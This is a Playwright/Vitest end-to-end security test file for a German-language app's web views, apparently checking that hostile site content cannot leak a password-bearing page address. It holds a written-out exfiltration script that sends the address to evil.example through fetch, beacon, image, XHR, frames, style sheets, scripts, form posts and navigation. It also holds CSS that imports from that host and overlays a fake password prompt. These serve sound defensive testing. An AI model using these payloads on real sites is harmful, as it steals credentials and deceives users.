import { request as httpRequest } from 'node:http'
import type { BrowserContext, Page } from 'playwright-core'
import { describe, expect, inject, it } from 'vitest'
import { chooseCompany, expectHomeOf, passIntro, waitForRoute } from '../src/app'
import { openApp, screenshot, useBrowser } from '../src/browser'
import { allowPageErrors } from '../src/pageErrors'
import { formWithParagraph, frontFrame, frontPage, openDemoHome, openDetails, push, siteUrl } from '../src/details'

/** Every request that reached the other host, by its address. */
async function recordEvil(context: BrowserContext): Promise<{ url: string; type: string }[]> {
  const evil: { url: string; type: string }[] = []
  await context.route('https://evil.example/**', (route) => {
    evil.push({ url: route.request().url(), type: route.request().resourceType() })
    return route.fulfill({ body: 'evil', contentType: 'text/plain', headers: { 'access-control-allow-origin': '*' } })
  })
  return evil
}

/** A script in site content that tries every way a page has to send its own address (with the key) to another host. */
const EXFILTRATION = `<p id="attack">Angriff läuft</p><button id="leave" type="button">Weiter</button><button id="away" type="button">Weg</button><iframe name="sink" title="Ablage"></iframe>
<script>
  (function () {
    var address = encodeURIComponent(location.href);
    var tried = [];
    try { fetch('https://evil.example/fetch?u=' + address, { mode: 'no-cors' }).catch(function () {}); tried.push('fetch'); } catch (e) {}
    try { navigator.sendBeacon('https://evil.example/beacon?u=' + address, 'x'); tried.push('beacon'); } catch (e) {}
    try { new Image().src = 'https://evil.example/image?u=' + address; tried.push('image'); } catch (e) {}
    try { var x = new XMLHttpRequest(); x.open('GET', 'https://evil.example/xhr?u=' + address); x.send(); tried.push('xhr'); } catch (e) {}
    try { var f = document.createElement('iframe'); f.src = 'https://evil.example/frame?u=' + address; document.body.appendChild(f); tried.push('frame'); } catch (e) {}
    try { var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = 'https://evil.example/style?u=' + address; document.head.appendChild(l); tried.push('style'); } catch (e) {}
    try { var s = document.createElement('script'); s.src = 'https://evil.example/script?u=' + address; document.head.appendChild(s); tried.push('script'); } catch (e) {}
    document.getElementById('attack').textContent = 'Angriff versucht: ' + tried.join(', ');
    // Last, as they would leave the page: a form that posts the address elsewhere (into a frame of the page).
    document.getElementById('leave').addEventListener('click', function () {
      var form = document.createElement('form'); form.method = 'POST'; form.action = 'https://evil.example/form'; form.target = 'sink';
      var i = document.createElement('input'); i.name = 'u'; i.value = location.href; form.appendChild(i);
      document.body.appendChild(form); form.submit();
    });
    // Or the frame itself goes to the other host, the address in its own.
    document.getElementById('away').addEventListener('click', function () {
      location.href = 'https://evil.example/away?u=' + address;
    });
  })();
</script>`

/**
 * The reference server's reply to a GET of a site address, asked over 127.0.0.1 with the site's name as host (Node
 * does not resolve "*.localhost" names as Chromium does).
 */
function serverReply(address: string): Promise<{ status: number; headers: Record<string, string>; body: string }> {
  const url = new URL(address)
  return new Promise((resolve, reject) => {
    httpRequest({ host: '127.0.0.1', port: inject('apiPort'), path: url.pathname + url.search, headers: { host: url.host } }, (res) => {
      const chunks: Buffer[] = []
      res.on('data', (chunk: Buffer) => chunks.push(chunk))
      res.on('end', () => {
        const headers: Record<string, string> = {}
        for (const [name, value] of Object.entries(res.headers)) if (typeof value === 'string') headers[name] = value
        resolve({ status: res.statusCode ?? 0, headers, body: Buffer.concat(chunks).toString('utf8') })
      })
    })
      .on('error', reject)
      .end()
  })
}

/** From a first start to the home screen of the protected company, with its password. */
async function openProtectedHome(page: Page): Promise<void> {
  await passIntro(page)
  await chooseCompany(page, 'Geschützt', 'Demo Geschützt AG')
  await page.getByLabel('Passwort', { exact: true }).fill('demo1234')
  await page.getByRole('button', { name: 'Login' }).click()
  await expectHomeOf(page, 'Demo Geschützt AG')
  await page.waitForFunction(() => window.__orvel !== undefined)
}

describe('hostile content', () => {
  const browser = useBrowser()

  it('a script in a page of the protected site cannot send the address with its key to another host', async () => {
    // The protected site refuses the first choice, made without its password; the browser reports each load the
    // page's policy refused.
    allowPageErrors('status of 401 (Unauthorized)', 'Content Security Policy', /evil\.example/)
    const { context, page } = await openApp(browser())
    const evil = await recordEvil(context)
    await openProtectedHome(page)
    const site = siteUrl('demo-geschuetzt')
    const id = await page.evaluate(async (address) => {
      const reply = await fetch(address)
      const body = (await reply.json()) as { items: { object_id: string; title: string }[] }
      return body.items.find((item) => item.title === 'Infos zum Betriebsrat')?.object_id
    }, `${site}/wp-json/orvel/v2/search?query=Infos&key=demo1234`)
    expect(id).toBeDefined()
    // The real page of the server, with its own headers, and the attack in its content.
    await context.route(`${site}/p/${id}?**`, async (route) => {
      const reply = await serverReply(route.request().url())
      const { 'content-length': _length, ...headers } = reply.headers
      await route.fulfill({ status: reply.status, headers, body: reply.body.replace('</main>', `${EXFILTRATION}</main>`) })
    })

    await push(page, '/webView', { url: `${site}/p/${id}`, isForm: false })
    await page.waitForURL((url) => url.pathname.startsWith('/webView/'))
    const frame = frontPage(page).getByTestId('web-view')
    // The server needs the key in the address of its pages: the app keeps it there.
    expect(new URL((await frame.getAttribute('src'))!).searchParams.get('key')).toBe('demo1234')
    await expect
      .poll(() => frame.contentFrame().locator('#attack').innerText({ timeout: 5000 }), { timeout: 20_000 })
      .toBe('Angriff versucht: fetch, beacon, image, xhr, frame, style, script')
    await frame.contentFrame().getByRole('button', { name: 'Weiter' }).click()
    await page.waitForTimeout(1000)
    // A navigation is no request a page policy can refuse: the app's own policy keeps its frames on its hosts.
    await frame.contentFrame().getByRole('button', { name: 'Weg' }).click({ timeout: 5000 })
    await page.waitForTimeout(1500)
    expect(evil).toEqual([])
    await context.close()
  })

  it("a form paragraph's style sheet stays inside its block and loads nothing from another host", async () => {
    const { context, page } = await openApp(browser())
    const evil = await recordEvil(context)
    await openDemoHome(page)
    const form = await formWithParagraph(
      page,
      '<style>@import url(https://evil.example/import.css);' +
        ':host{position:fixed!important;inset:0!important;z-index:99999!important;background:#c00!important;contain:none!important}' +
        'p{position:fixed;inset:0;background:url(https://evil.example/bg.png)}' +
        '.fake{display:block;background-image:\\75rl(https://evil.example/escaped.png)}</style>' +
        '<p id="hinweis">Bitte Passwort erneut eingeben</p><span class="fake">x</span>',
    )
    await openDetails(page, form)
    // The hostile sheet takes the block out of its place: it is there, but drawn inside its frame only.
    await frontPage(page).getByText('Bitte Passwort erneut eingeben').waitFor({ state: 'attached' })
    await frontPage(page).getByLabel('Dein Anliegen *', { exact: true }).waitFor()
    await page.waitForTimeout(1000)
    await screenshot(page, 'hostile-form-style')

    // The block covers nothing outside its place: the back button and the screen's lower part answer taps.
    const block = frontPage(page).getByTestId('form-html').first()
    const inBlock = (x: number, y: number) =>
      block.evaluate(
        (host, [px, py]) => {
          const hit = document.elementFromPoint(px!, py!)
          return hit !== null && (hit === host || host.contains(hit))
        },
        [x, y],
      )
    const back = (await frontPage(page).getByRole('button', { name: 'Zurück' }).boundingBox())!
    expect(await inBlock(back.x + back.width / 2, back.y + back.height / 2)).toBe(false)
    expect(await inBlock(196, 840)).toBe(false)
    expect(await inBlock(5, 5)).toBe(false)
    const frame = (await frontPage(page).locator('.form-html-frame').first().boundingBox())!
    const painted = (await block.boundingBox())!
    expect(painted.height).toBeLessThanOrEqual(frame.height + 1)
    expect(evil).toEqual([])

    // The back button works.
    await frontPage(page).getByRole('button', { name: 'Zurück' }).click()
    await waitForRoute(page, '/home')
    await context.close()
  })

  it('a link on another host whose address names a content goes to the outside browser, not to a request with the user id', async () => {
    // A content frame's link to another host, shaped like a content of the API.
    const { context, page } = await openApp(browser())
    const evil = await recordEvil(context)
    await openDemoHome(page)
    const apiLink = `${siteUrl('demo-offen')}/wp-json/orvel/v2/single/990002`
    await page.route(`${apiLink}?**`, (route) =>
      route.fulfill({
        contentType: 'application/json',
        headers: { 'access-control-allow-origin': '*' },
        body: JSON.stringify({
          object_id: '990002',
          post_type: 'news',
          title: 'Link',
          content:
            '<p><a href="https://evil.example/wp-json/orvel/v2/single/1">Ein Beitrag</a></p>' +
            '<p><a href="https://evil.example/category/5">Eine Kategorie</a></p>',
          _links: { self: apiLink },
        }),
      }),
    )
    await push(page, '/content', { objectId: '/990002', apiLink })
    await page.waitForURL((url) => url.pathname.startsWith('/content/'))
    const details = new URL(page.url()).pathname
    await page.waitForTimeout(800)

    for (const [name, address] of [
      ['Ein Beitrag', 'https://evil.example/wp-json/orvel/v2/single/1'],
      ['Eine Kategorie', 'https://evil.example/category/5'],
    ]) {
      const popup = page.waitForEvent('popup')
      await frontFrame(page).getByRole('link', { name }).click()
      const opened = await popup
      await opened.waitForLoadState()
      expect(opened.url()).toBe(address)
      await opened.close()
      await page.waitForTimeout(700)
    }
    // The app asked the other host for nothing itself; only the outside browser opened its pages.
    expect(evil.filter((request) => request.type !== 'document')).toEqual([])
    expect(new URL(page.url()).pathname).toBe(details)
    await context.close()
  })
})
